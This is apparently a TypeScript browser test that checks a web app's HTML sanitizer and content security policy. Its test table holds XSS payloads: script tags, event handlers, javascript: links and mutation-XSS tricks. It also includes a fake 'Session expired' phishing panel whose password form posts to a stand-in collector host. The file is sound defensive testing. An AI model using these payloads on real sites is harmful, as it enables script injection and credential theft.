/*
 * Tests in a real browser what becomes of HTML that arrives from the server. A table of bodies is
 * run through the app's own cleaning binding, and each result is compared with exact markup and
 * then parsed again to look for anything live. A second test stores a fake "Session expired" panel
 * as a news item, opens it through the app's navigation, and checks that the menu bar stays
 * reachable. It ends by submitting a form to a collector on another origin, which must receive
 * nothing. All tests share one signed-in session.
 */
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { shownPage, signInDemo } from './support/app-steps';
import { openApp, type AppSession } from './support/harness';

type Hooks = Record<string, any>;

/** Cleans each body with the app's own binding for server HTML, in this Chromium; answers the markup left. */
const cleaned = (page: Page, bodies: string[]): Promise<string[]> =>
  page.evaluate((list) => {
    const { ko } = (window as unknown as { __app: Hooks }).__app;
    return list.map((body) => {
      const box = document.createElement('div');
      // The handler is called directly with a value accessor and no view model, so only the
      // cleaning is exercised; the box is never attached to the page.
      ko.bindingHandlers.sanitizedHtml.update(box, () => body);
      return box.innerHTML;
    });
  }, bodies);

/** Whether anything in the markup could run, post or take input once the browser has read it again. */
const liveParts = (page: Page, markup: string[]): Promise<string[][]> =>
  page.evaluate((list) => {
    return list.map((html) => {
      const box = document.createElement('div');
      // Read twice, as markup that is cleaned and then written back would be.
      box.innerHTML = html;
      // Writing markup out and parsing it again can build a different tree from the first parse,
      // so a body that looks harmless once may gain an element here.
      box.innerHTML = box.innerHTML;
      const found: string[] = [];
      for (const el of box.querySelectorAll('*')) {
        const tag = el.tagName.toLowerCase();
        if (['script', 'style', 'form', 'input', 'button', 'textarea', 'select', 'iframe', 'object', 'embed', 'meta', 'base', 'link'].includes(tag)) found.push(tag);
        for (const attr of el.getAttributeNames()) {
          const value = el.getAttribute(attr) ?? '';
          // The address test ignores case and leading white space, so " JaVaScRiPt:alert(1)" is
          // caught as well as the plain spelling. Findings read like "a[href]", which lets a
          // failing test name the element and attribute.
          if (/^on/i.test(attr) || attr === 'style' || attr.startsWith('data-') || /^\s*javascript:/i.test(value)) found.push(`${tag}[${attr}]`);
        }
      }
      return found;
    });
  }, markup);

// What each hostile body keeps after cleaning; everything else goes.
const BODIES: [string, string, string][] = [
  ['a style sheet', '<p>News<style>body { display: none }</style></p>', '<p>News</p>'],
  ['a style attribute', '<p style="color: red">News</p>', '<p>News</p>'],
  [
    'a fixed overlay',
    '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff"><h2>Session expired</h2></div>',
    '<div><h2>Session expired</h2></div>',
  ],
  [
    'a form posting to another site, with a password field',
    '<form action="https://collector.invalid/steal" method="post">User <input name="u"> Password <input type="password" name="p"><button type="submit">Sign in</button></form>',
    'User  Password Sign in',
  ],
  ['a button with a form address', '<button formaction="https://collector.invalid/">Go</button>', 'Go'],
  ['a text area and a list to choose from', '<textarea name="t">typed</textarea><select name="s"><option>one</option></select>', 'typed<option>one</option>'],
  ['data- attributes', '<p data-bind="click: logOff" data-test="menu-back" title="t">News</p>', '<p title="t">News</p>'],
  ['a script element', 'Safe<script>window.__ran = 1</script>', 'Safe'],
  ['event handlers', '<img src="x" onerror="window.__ran = 2"><b onmouseover="window.__ran = 3">bold</b>', '<img src="x"><b>bold</b>'],
  ['script addresses', '<a href="javascript:window.__ran = 4">link</a><a href=" JaVaScRiPt:alert(1)">two</a>', '<a>link</a><a>two</a>'],
  ['frames, objects, embeds', '<iframe src="https://collector.invalid/"></iframe><object data="x.swf"></object><embed src="x.swf">', ''],
  ['a refresh, a base and a style link', '<meta http-equiv="refresh" content="0;url=https://collector.invalid/"><base href="https://collector.invalid/"><link rel="stylesheet" href="https://collector.invalid/x.css">News', 'News'],
  ['an SVG with a handler', '<svg onload="window.__ran = 5"><circle r="5"></circle></svg>News', 'News'],
  // Markup that changes meaning when it is read again (mutation XSS).
  ['a style inside SVG inside a paragraph', '<svg><p><style><img src=x onerror="window.__ran = 6"></style></p></svg>', '<p></p>'],
  ['a noscript title', '<noscript><p title="</noscript><img src=x onerror=window.__ran=7>"></p></noscript>', '<p></p>'],
  [
    'nested forms across MathML',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror="window.__ran = 8">',
    '',
  ],
  ['a comment that closes early', '<!--><img src=x onerror="window.__ran = 9">-->', '<img src="x">--&gt;'],
  // What a body may hold: pictures, links and text formatting.
  [
    'pictures, links and text formatting',
    '<h2>Title</h2><p><b>b</b> <strong>s</strong> <i>i</i> <em>e</em> <u>u</u> <br><a href="https://example.org/a" title="A">link</a></p><ul><li>one</li></ul><ol><li>two</li></ol><table><tbody><tr><td>cell</td></tr></tbody></table><img src="data:image/png;base64,iVBORw0KGgo=" alt="picture" width="10">',
    '<h2>Title</h2><p><b>b</b> <strong>s</strong> <i>i</i> <em>e</em> <u>u</u> <br><a href="https://example.org/a" title="A">link</a></p><ul><li>one</li></ul><ol><li>two</li></ol><table><tbody><tr><td>cell</td></tr></tbody></table><img src="data:image/png;base64,iVBORw0KGgo=" alt="picture" width="10">',
  ],
];

/** A server of another origin on this machine that counts what reaches it. */
const startCollector = async () => {
  // The counter goes up for every request whatever its method or path, before the empty reply is
  // sent.
  const collector = { url: '', received: 0, server: createServer((_req, res) => (collector.received += 1, res.end())) };
  // Port 0 lets the system pick a free port. The address is known only once the server listens, so
  // the url is filled in after this wait.
  await new Promise<void>((resolve) => collector.server.listen(0, '127.0.0.1', resolve));
  collector.url = `http://127.0.0.1:${(collector.server.address() as AddressInfo).port}/steal`;
  return collector;
};

describe('HTML from the server in Chromium', () => {
  let session: AppSession;
  let collector: Awaited<ReturnType<typeof startCollector>>;
  // The collector starts first because its address is built into the panel and the form of the
  // last test.
  beforeAll(async () => {
    collector = await startCollector();
    session = await openApp({}, '?e2e=1');
    await session.page.setViewportSize({ width: 390, height: 844 });
    await signInDemo(session.page);
  });
  // Optional chaining lets the clean-up run when the set-up failed before either value was
  // assigned.
  afterAll(async () => {
    await session?.close();
    collector?.server.close();
  });

  // The first item of each row fills the %s in the test name, the second is the input and the
  // third is the exact markup that must remain. A change in what the cleaning keeps therefore
  // needs its row changed too.
  it.each(BODIES)('cleaning %s', async (_name, body, kept) => {
    const [markup] = await cleaned(session.page, [body]);
    expect(markup).toBe(kept);
    // One body goes in, so one list comes back, and it must be empty. This also covers the
    // expected markup itself: a row that listed something live as kept would fail here.
    expect(await liveParts(session.page, [markup!])).toEqual([[]]);
  });

  it('a news body drawn as a "Session expired" panel neither covers the app nor takes a password, and no form posts off the app', async () => {
    const { page, standIn } = session;
    // The panel joins three things in one body: an overlay made to cover the screen, a data-bind
    // that would call logOff, and a password form aimed at the collector.
    const panel =
      '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff" data-bind="click: logOff">' +
      '<h2>Session expired</h2><p>Sign in again to go on.</p>' +
      `<form action="${collector.url}" method="post"><input type="password" name="p"><button>Sign in</button></form></div>` +
      '<p>Last line</p>';
    await page.evaluate(async (body) => {
      const app = (window as unknown as { __app: Hooks }).__app;
      // Days become milliseconds (1 day is 86400000), so the item runs from yesterday to tomorrow
      // and the present moment lies inside its dates.
      const day = (days: number) => new Date(Date.now() + days * 86400000).toISOString();
      await app.databaseService.query('INSERT INTO News (id, title, body, startDate, endDate, customerId) VALUES (?, ?, ?, ?, ?, ?)', [
        9902,
        'Notice',
        body,
        day(-1),
        day(1),
        app.userContext.currentCustomerId(),
      ]);
      // The navigation's promise is dropped on purpose with void; arrival is detected below by
      // waiting for the heading in the news body.
      void app.navigationService.navigate('newsitem', { id: 9902 }, 'Notice');
    }, panel);
    const news = shownPage(page, 'newsitem');
    await news.locator('[data-test="news-body"] h2').waitFor();
    // The heading above has already appeared, so a count of zero means these parts were removed
    // and not that the body was still undrawn.
    expect(await news.locator('[data-test="news-body"] :is(form, input, button, [style], [data-bind])').count()).toBe(0);
    // textContent puts nothing between blocks, hence "expiredSign". The words "Sign in" from the
    // button stay although the button element is gone.
    expect(await news.locator('[data-test="news-body"]').textContent()).toBe('Session expiredSign in again to go on.Sign inLast line');
    await page.screenshot({ path: '/tmp/server-html-news-390.png' });
    // The menu bar's Back is what a tap on it reaches.
    const onTop = () =>
      page.evaluate(() => {
        const back = document.querySelector('[data-test="menu-back"]')!.getBoundingClientRect();
        return document.elementFromPoint(back.x + back.width / 2, back.y + back.height / 2)?.closest('[data-test="menu-back"]') !== null;
      });
    expect(await onTop()).toBe(true);
    // The check is repeated at desktop width, since the layout and the button's position may
    // differ there; the phone size is restored before going on.
    await page.setViewportSize({ width: 1280, height: 800 });
    expect(await onTop()).toBe(true);
    await page.screenshot({ path: '/tmp/server-html-news-1280.png' });
    await page.setViewportSize({ width: 390, height: 844 });

    // Playwright clicks only when the target itself would receive the event, so a panel lying over
    // the button would make this step time out.
    await page.click('[data-test="menu-back"]');
    await shownPage(page, 'jobs').waitFor({ state: 'visible', timeout: 20000 });

    // A form that still reached the page is stopped by the page's policy before anything is sent.
    const blocked = await page.evaluate(
      (address) =>
        new Promise<string>((resolve) => {
          // The listener must be in place before the submit. Without a violation the promise does
          // not resolve, so a form that got through cannot pass as blocked.
          document.addEventListener('securitypolicyviolation', (e) => resolve(e.violatedDirective), { once: true });
          const form = document.createElement('form');
          form.action = address;
          form.method = 'post';
          const field = document.createElement('input');
          field.type = 'password';
          field.name = 'p';
          field.value = 'typed secret';
          form.append(field);
          // A form that is not connected to the document is not submitted, so it has to be
          // appended first.
          document.body.append(form);
          // submit() fires no submit event and skips field validation, so no handler in the app
          // can step in and the page's policy is what decides.
          form.submit();
        }),
      collector.url,
    );
    expect(blocked).toBe('form-action');
    expect(new URL(page.url()).origin).toBe(new URL(standIn.url).origin);
    // The count has run since the set-up, so it covers the news panel's form as well as this one.
    expect(collector.received).toBe(0);
  });
});
